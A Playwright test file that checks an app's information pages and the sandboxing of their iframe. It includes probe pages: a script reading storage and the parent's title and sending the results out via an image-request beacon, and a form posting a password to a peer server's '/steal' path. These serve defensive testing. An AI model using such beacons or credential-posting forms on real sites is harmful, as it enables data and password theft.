/*
 * Opens the information pages from the settings screen and checks the title, the loading
 * indicator, the support mail and the limits put on the framed page. Some tests hold the real page
 * back to see the screen while it loads; others answer the page's address with a probe document
 * that tries what a framed page must not do. Probe results reach the test from outside the frame,
 * through a routed image request, console messages or the requests a second server received.
 * Routes and listeners are in place before the link is tapped.
 */
import type { Page, Route } from '@playwright/test';
import { expectNoSeriousAxeViolations } from './axe';
import { expect, expectRoute, test, waitForHooks } from './fixtures';
import { startAtSettings } from './settings_helpers';

// Every test here starts on a phone that has finished the introduction.
test.use({ introductionSeen: true, sharesCloud: true });

/**
 * The mail address is compared as a whole, so its encoding counts too: %40 is the @, %20 a space
 * and %0A a line break, while the exclamation mark and the apostrophes stay as they are.
 */
const SUPPORT_MAIL =
  'mailto:support%40vistrel.example?subject=Hello%20Vistrel' +
  "&body=Hi!%20I'm%20Vistrel%20user.%20%0A%20Question%20%3A%201%5D%20";

// Holds a page's answer back until the test lets it go, so the indicator can be seen.
function heldPage(page: Page, url: string): () => void {
  let release: () => void = () => undefined;
  const released = new Promise<void>((resolve) => (release = resolve));
  // The registration is not awaited, so that the function can return the release directly. A
  // request that arrives after the release passes at once, because the promise is already
  // resolved.
  void page.route(url, async (route: Route) => {
    await released;
    await route.continue();
  });
  return () => release();
}

async function recordOpenedUrls(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const opened: string[] = [];
    (window as unknown as { __openedUrls: string[] }).__openedUrls = opened;
    // Takes the place of the browser's own window.open, so no mail program or window is started.
    // URL objects are turned into strings to compare equal, and null is what a caller gets when no
    // window opens.
    window.open = (url?: string | URL) => {
      opened.push(String(url));
      return null;
    };
  });
}

function openedUrls(page: Page): Promise<string[]> {
  return page.evaluate(() => (window as unknown as { __openedUrls: string[] }).__openedUrls);
}

test('each information link opens its page under its title, with the indicator first', async ({
  app,
  cloud,
}) => {
  await startAtSettings(app);
  // Each round begins and ends on the settings screen, so the three links run in one start of the
  // app.
  for (const [title, path, heading] of [
    ['How to use', '/app-tour/', 'How to use Vistrel'],
    ['Terms & Conditions', '/terms-conditions/', 'Terms & Conditions'],
    ['Privacy policy', '/privacy-policy/', 'Privacy policy'],
  ] as const) {
    const release = heldPage(app, `${cloud.url}${path}`);
    await app.getByRole('button', { name: title, exact: true }).click();
    await expectRoute(app, '/static_page_view');
    const view = app.locator('.static-page-view');
    await expect(view.locator('ion-title')).toHaveText(title);
    // The page's answer is still held, so the indicator has to be there; it may go only after the
    // release below.
    await expect(view.getByTestId('static-page-loading')).toBeVisible();
    release();
    await expect(view.getByTestId('static-page-loading')).toHaveCount(0);
    const frame = view.frameLocator('iframe.static-page-frame');
    await expect(frame.locator('h1')).toHaveText(heading);
    await expect(frame.locator('a[href^="https://www.youtube.com/"]')).toHaveCount(1);
    await expectNoSeriousAxeViolations(app, '.static-page-view ion-header');
    await view.getByRole('button', { name: 'Back' }).click();
    await expectRoute(app, '/settings_view');
    await app.unroute(`${cloud.url}${path}`);
  }
});

test('the support button writes the support mail, also while the page is loading', async ({
  page,
  cloud,
  appUrl,
}) => {
  // The test loads the page itself because the recorder has to be added before the app's scripts
  // run.
  await recordOpenedUrls(page);
  await page.goto(appUrl);
  await waitForHooks(page);
  await startAtSettings(page);
  const release = heldPage(page, `${cloud.url}/app-tour/`);
  await page.getByRole('button', { name: 'How to use', exact: true }).click();
  const view = page.locator('.static-page-view');
  await expect(view.getByTestId('static-page-loading')).toBeVisible();
  await view.getByRole('button', { name: 'Support' }).click();
  // The page is still held back here. The full list is compared, so one tap must open exactly one
  // address, and the second tap after loading exactly one more.
  await expect.poll(() => openedUrls(page)).toEqual([SUPPORT_MAIL]);
  release();
  await expect(view.frameLocator('iframe').locator('h1')).toHaveText('How to use Vistrel');
  await view.getByRole('button', { name: 'Support' }).click();
  await expect.poll(() => openedUrls(page)).toEqual([SUPPORT_MAIL, SUPPORT_MAIL]);
  await expectRoute(page, '/static_page_view');
});

// The information site is the demo cloud, which also serves the app: the
// framed page shares the app's origin and still must not reach its storage,
// nor take the app to another address.
test('a framed page on the app origin cannot read the app storage or leave the frame', async ({
  page,
  cloud,
}) => {
  const reports: string[] = [];
  // The probe cannot write into the app, so it sends its findings as the r parameter of an image
  // address. The request is caught here and answered with an empty 204.
  await page.route(`${cloud.url}/probe-report?**`, async (route) => {
    reports.push(new URL(route.request().url()).searchParams.get('r') ?? '');
    await route.fulfill({ status: 204, body: '' });
  });
  // Answers the links locally, so a navigation that got through would show this page and the test
  // would not depend on the network.
  await page.route('https://www.youtube.com/**', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>Not the app</h1>' }),
  );
  // The probe is served from the cloud's own address, so its origin would match the app's unless
  // the frame takes that away.
  await page.route(`${cloud.url}/privacy-policy/`, (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/html',
      body: `<!doctype html><html lang="en"><title>Probe</title><h1>Probe</h1>
<a id="top" target="_top" href="https://www.youtube.com/watch?v=top">top</a>
<a id="blank" target="_blank" href="https://www.youtube.com/watch?v=blank">blank</a>
<script>
  async function probe() {
    const seen = {};
    try { seen.localStorage = String(window.localStorage.length); } catch (e) { seen.localStorage = e.name; }
    try {
      const dbs = await indexedDB.databases();
      seen.indexedDB = dbs.map((d) => d.name).join(',') || 'empty';
    } catch (e) { seen.indexedDB = e.name; }
    try { seen.parent = String(window.parent.document.title); } catch (e) { seen.parent = e.name; }
    new Image().src = '${cloud.url}/probe-report?r=' + encodeURIComponent(JSON.stringify(seen));
  }
  probe();
</script></html>`,
    }),
  );
  // Loads the app from the cloud's address and not from appUrl, since the test needs the app and
  // the framed page on one origin.
  await page.goto(`${cloud.url}/app/`);
  await waitForHooks(page);
  await startAtSettings(page);
  const appStorage = await page.evaluate(async () => ({
    localStorage: localStorage.length,
    indexedDB: (await indexedDB.databases()).length,
  }));
  // The app must have something stored first; otherwise a refusal in the frame would say little
  // about real data.
  expect(appStorage.localStorage).toBeGreaterThan(0);
  expect(appStorage.indexedDB).toBeGreaterThan(0);

  await page.getByRole('button', { name: 'Privacy policy', exact: true }).click();
  const frame = page.locator('.static-page-view').frameLocator('iframe');
  await expect(frame.locator('h1')).toHaveText('Probe');
  await expect.poll(() => reports.length).toBe(1);
  // Each try in the probe records the error's name when access throws. A count, a list of database
  // names or a page title in any field would mean that the frame had reached the app.
  expect(JSON.parse(reports[0] ?? '{}')).toEqual({
    localStorage: 'SecurityError',
    indexedDB: 'SecurityError',
    parent: 'SecurityError',
  });

  const popups: string[] = [];
  // The listener is added before the taps so that a window opened by either link is noted.
  page.context().on('page', (opened) => popups.push(opened.url()));
  await frame.locator('#top').click();
  await frame.locator('#blank').click();
  // Nothing happens when a link is blocked, so there is no event to wait for; the pause gives a
  // late navigation or popup time to appear.
  await page.waitForTimeout(1000);
  await expectRoute(page, '/static_page_view');
  expect(new URL(page.url()).origin).toBe(cloud.url);
  expect(popups).toEqual([]);
});

// A page of the information site that shows a sign-in form posting to another host: neither its
// script nor a tap on its button sends the form anywhere.
test('a framed page cannot submit a form, by script or by a tap', async ({ app, cloud, peer }) => {
  const blocked: string[] = [];
  // The browser reports a blocked submission only on the console. The probe submits its form while
  // it loads, so the listener must exist before the link is tapped.
  app.on('console', (message) => {
    if (message.text().includes('Blocked form submission')) blocked.push(message.text());
  });
  await app.route(`${cloud.url}/terms-conditions/`, (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/html',
      body: `<!doctype html><html lang="en"><title>Probe</title><h1>Probe</h1>
<form id="login" method="post" action="${peer.url}/steal">
  <input name="password" value="secret"><button id="send" type="submit">Sign in</button>
</form>
<script>document.getElementById('login').submit();</script></html>`,
    }),
  );
  await startAtSettings(app);
  await app.getByRole('button', { name: 'Terms & Conditions', exact: true }).click();
  const frame = app.locator('.static-page-view').frameLocator('iframe');
  await expect(frame.locator('h1')).toHaveText('Probe');
  // This first message comes from the script's own submit, before any tap.
  await expect.poll(() => blocked.length).toBe(1);
  // A tap may land before the frame takes input; tapping again is what a user would do.
  await expect(async () => {
    // One message is there from the script, so the first tap that lands makes two. Taps are
    // repeated until then and more than one may count, hence at least 2 and not exactly 2.
    await frame.locator('#send').click();
    expect(blocked.length).toBeGreaterThanOrEqual(2);
  }).toPass({ intervals: [500, 1000, 2000] });
  await expect(frame.locator('h1')).toHaveText('Probe');
  // The form posts to the peer server, so its empty request list shows that neither attempt left
  // the browser.
  expect(peer.requests).toEqual([]);
});
